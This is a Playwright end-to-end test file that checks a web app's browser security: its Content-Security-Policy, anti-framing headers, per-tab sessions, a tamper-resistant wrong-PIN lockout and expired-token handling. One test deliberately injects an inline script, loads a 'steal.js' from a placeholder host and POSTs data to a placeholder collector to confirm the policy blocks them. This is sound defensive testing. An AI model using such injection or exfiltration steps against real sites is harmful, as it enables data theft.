/**
 * What the web build keeps safe, in the browser against the sandbox:
 *
 * - the page carries a Content-Security-Policy that blocks script and
 *   connections from elsewhere (every other spec runs under it too: the
 *   fixtures fail a test whose page breaks it), and every answer of the web
 *   server says no other page may frame it;
 * - the signed-in member lives in the tab's session storage: another tab, or a
 *   new browser session, signs in again;
 * - the count of wrong PINs survives reloads, is one count for every tab, and
 *   leads to the sign-in when it is removed or put back from an older copy;
 * - a token that the back end no longer takes ends the session: the login
 *   screen says so.
 *
 * Preconditions: a fresh member of each test's own (POST /sandbox/members).
 */
import type { Page } from '@playwright/test';

import { expect, test } from './support/fixtures';
import { expireSignIn, freshMember, sandboxUrl } from './support/sandbox';
import {
  dashboard,
  enterPin,
  openLogin,
  pinLock,
  shown,
  SignInText,
  signInAs,
} from './support/signIn';

const SESSION_ENDED = 'Your session has ended. Please sign in again.';

/** Four-digit PINs the app accepts, none equal to `pin`. */
function wrongPins(pin: string): string[] {
  return ['3571', '4682', '5793', '6814'].filter((candidate) => candidate !== pin);
}

function loginScreen(page: Page) {
  return shown(page.getByText(SignInText.tagline));
}

test('the page carries a Content-Security-Policy that blocks script and connections from elsewhere', async ({
  page,
}, testInfo) => {
  testInfo.annotations.push({
    type: 'csp-probe',
    description: 'this test breaks the policy on purpose',
  });
  await openLogin(page);
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  const sandbox = new URL(sandboxUrl()).origin;
  expect(policy).toContain("default-src 'self'");
  expect(policy).toMatch(/script-src 'self'( 'unsafe-eval')?;/);
  expect(policy).toContain(`connect-src 'self' ${sandbox};`);
  expect(policy).toContain(`img-src 'self' data: blob: ${sandbox} https://tile.openstreetmap.org;`);

  const outcome = await page.evaluate(async () => {
    const blocked: string[] = [];
    document.addEventListener('securitypolicyviolation', (e) => blocked.push(e.effectiveDirective));
    const inline = document.createElement('script');
    inline.textContent = 'window.__injected = true;';
    document.body.append(inline);
    const foreign = document.createElement('script');
    foreign.src = 'https://scripts.example/steal.js';
    document.body.append(foreign);
    const sent = await fetch('https://collector.example/', { method: 'POST', body: 'x' }).then(
      () => 'sent',
      () => 'refused',
    );
    await new Promise((resolve) => setTimeout(resolve, 200));
    return {
      injected: (window as { __injected?: boolean }).__injected === true,
      sent,
      blocked,
    };
  });
  expect(outcome.injected).toBe(false);
  expect(outcome.sent).toBe('refused');
  expect(outcome.blocked).toEqual(expect.arrayContaining(['script-src-elem', 'connect-src']));
});

test("the app's pages and files say no other page may frame them", async ({ request }) => {
  for (const path of ['/', '/some/route/of/the/app']) {
    const answer = await request.get(path);
    expect(answer.ok(), path).toBe(true);
    expect(answer.headers()['content-security-policy'], path).toBe("frame-ancestors 'none'");
  }
  const page = await (await request.get('/')).text();
  const script = /<script\b[^>]*\bsrc="([^"]+)"/.exec(page)?.[1];
  expect(script).toBeDefined();
  const bundle = await request.get(script!.replaceAll('&amp;', '&'));
  expect(bundle.headers()['content-security-policy']).toBe("frame-ancestors 'none'");
});

test('the signed-in member belongs to its tab: another tab signs in anew, a reload keeps the lock', async ({
  page,
  context,
}) => {
  test.setTimeout(120_000);
  const member = await freshMember();
  await signInAs(page, member);

  const other = await context.newPage();
  await other.goto('/');
  await expect(loginScreen(other)).toBeVisible({ timeout: 25_000 });
  await expect(pinLock(other)).toHaveCount(0);
  await other.close();

  await page.reload();
  await enterPin(page, member.pin);
  await expect(dashboard(page)).toBeVisible({ timeout: 15_000 });
});

test('wrong PINs count across reloads: two, a reload, one more leads to login, and the lock stays spent after another reload', async ({
  page,
  secrets,
}) => {
  test.setTimeout(120_000);
  const member = await freshMember();
  secrets.add(member.pin, "the fresh member's PIN");
  const [first, second, third] = wrongPins(member.pin) as [string, string, string];
  await signInAs(page, member);

  /** A wrong PIN, judged: the lock writes the try down first, then clears the dots. */
  const wrong = async (pin: string) => {
    await enterPin(page, pin);
    await expect(pinLock(page).getByTestId('pin-dot-filled')).toHaveCount(0);
  };
  await page.reload();
  await wrong(first);
  await wrong(second);
  await page.reload();
  await enterPin(page, third);
  await expect(loginScreen(page)).toBeVisible({ timeout: 15_000 });
  await expect(pinLock(page)).toHaveCount(0);

  // A reload gives no fresh tries: straight to login, even with the right PIN at hand.
  await page.reload();
  await expect(loginScreen(page)).toBeVisible({ timeout: 25_000 });
  await expect(pinLock(page)).toHaveCount(0);
});

test('one count of wrong PINs for every tab: a page opened from the locked tab counts on with it', async ({
  page,
  secrets,
}) => {
  test.setTimeout(120_000);
  const member = await freshMember();
  secrets.add(member.pin, "the fresh member's PIN");
  const [first, second, third] = wrongPins(member.pin) as [string, string, string];
  await signInAs(page, member);
  await page.reload();
  await expect(pinLock(page)).toBeVisible({ timeout: 25_000 });

  // The app opened again from the locked tab: a copy of the tab's session storage.
  const [copy] = await Promise.all([
    page.waitForEvent('popup'),
    page.evaluate(() => void window.open(window.location.href)),
  ]);
  await expect(pinLock(copy)).toBeVisible({ timeout: 25_000 });

  const wrong = async (on: Page, pin: string) => {
    await enterPin(on, pin);
    await expect(pinLock(on).getByTestId('pin-dot-filled')).toHaveCount(0);
  };
  await wrong(page, first);
  await wrong(page, second);
  await enterPin(copy, third);
  await expect(loginScreen(copy)).toBeVisible({ timeout: 15_000 });
  // The first tab's lock is spent too.
  await page.reload();
  await expect(loginScreen(page)).toBeVisible({ timeout: 25_000 });
  await copy.close();
});

for (const tamper of ['removed', 'put back from an older copy'] as const) {
  test(`a count of wrong PINs ${tamper} leads to the sign-in, not to fresh tries`, async ({
    page,
    secrets,
  }) => {
    test.setTimeout(120_000);
    const member = await freshMember();
    secrets.add(member.pin, "the fresh member's PIN");
    const [first, second] = wrongPins(member.pin) as [string, string];
    await signInAs(page, member);
    await page.reload();
    const wrong = async (pin: string) => {
      await enterPin(page, pin);
      await expect(pinLock(page).getByTestId('pin-dot-filled')).toHaveCount(0);
    };
    await wrong(first);
    const older = await page.evaluate(() => localStorage.getItem('tolvane.count.pinattempts'));
    expect(older).not.toBeNull();
    await wrong(second);

    await page.evaluate(
      ([how, value]) => {
        if (how === 'removed') localStorage.removeItem('tolvane.count.pinattempts');
        else localStorage.setItem('tolvane.count.pinattempts', value!);
      },
      [tamper, older] as const,
    );
    await page.reload();
    await expect(loginScreen(page)).toBeVisible({ timeout: 25_000 });
    await expect(pinLock(page)).toHaveCount(0);
  });
}

test('a token the back end no longer takes: the PIN leads to the login screen, which says the session ended', async ({
  page,
}) => {
  test.setTimeout(120_000);
  const member = await freshMember();
  await signInAs(page, member);
  await expireSignIn(member.email);

  await page.reload();
  await enterPin(page, member.pin);
  await expect(shown(page.getByText(SESSION_ENDED, { exact: true }))).toBeVisible({
    timeout: 15_000,
  });
  await expect(loginScreen(page)).toBeVisible();
  await expect(shown(page.getByRole('button', { name: 'Retry', exact: true }))).toHaveCount(0);
  await expect(dashboard(page)).toHaveCount(0);

  // As after "Log Out": the member is still stored, so the lock comes back after a reload.
  await page.reload();
  await expect(pinLock(page)).toBeVisible({ timeout: 25_000 });
});
